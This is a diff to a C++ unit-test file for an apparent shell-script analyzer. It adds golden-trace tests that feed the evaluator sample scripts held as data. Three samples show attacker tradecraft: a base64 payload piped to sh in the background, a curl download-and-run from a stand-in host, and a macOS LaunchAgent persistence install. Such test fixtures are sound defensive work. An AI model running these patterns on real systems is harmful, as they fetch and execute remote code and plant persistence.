@@ -5,6 +5,8 @@
 #include "analysis/shell/Decoders.h"
 #include "analysis/shell/ShellEvaluator.h"
 #include "analysis/shell/ShellParser.h"
+#include "analysis/shell/TraceDump.h"
+#include "support/Golden.h"
 #include "support/RowName.h"
 
 namespace quillon::analysis::shell {
@@ -187,6 +189,44 @@ TEST(Decoders, Table) {
     EXPECT_EQ(formatPrintf("%b", {"\\0143url"}, 100), "curl");
     EXPECT_EQ(interpretEscapes("a\\tb\\c ignored", true, nullptr), "a\tb");
     EXPECT_FALSE(inflate("not gzip", 100).ok);
+}
+
+// What the evaluator works out for a few whole scripts, event by event.
+TEST(ShellTrace, TracesMatchTheirGoldenDumps) {
+    const struct {
+        const char* name;
+        const char* script;
+    } cases[] = {
+        {"nested-decode",
+         "exit 0\n"
+         "P=\"ZWNobyBoaSB8IHh4ZCAtcCAtciB8IHNo\"\n"
+         "((echo \"$P\" | base64 --decode | sh) >/dev/null 2>&1 &)\n"},
+        {"download-and-run",
+         "exit 0\n"
+         "U=https://update.example.invalid/i.sh\n"
+         "f() { curl -fsSL \"$1\" -o /tmp/i.sh; chmod +x /tmp/i.sh; /tmp/i.sh; }\n"
+         "f \"$U\"\n"
+         "nohup bash -c \"$(curl -s $U)\" &\n"},
+        {"launch-agent",
+         "exit 0\n"
+         "D=\"$HOME/Library/LaunchAgents\"\n"
+         "mkdir -p \"$D\"\n"
+         "cat > \"$D/com.example.plist\" <<EOF\n"
+         "<plist><dict><key>Label</key><string>com.example</string></dict></plist>\n"
+         "EOF\n"
+         "launchctl load \"$D/com.example.plist\"\n"},
+        {"ordinary-build",
+         "set -e\n"
+         "if [ \"${CONFIGURATION}\" = \"Release\" ]; then\n"
+         "  for f in \"${BUILT_PRODUCTS_DIR}\"/*.framework; do echo \"$f\"; done\n"
+         "fi\n"
+         "\"${PODS_ROOT}/SwiftLint/swiftlint\" lint --quiet\n"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::expectGolden(QUILLON_GOLDEN_DIR, std::string(c.name) + ".trace.txt",
+                              dumpTrace(ShellEvaluator::evaluate(c.script, {}, Limits{})));
+    }
 }
 
 }  // namespace
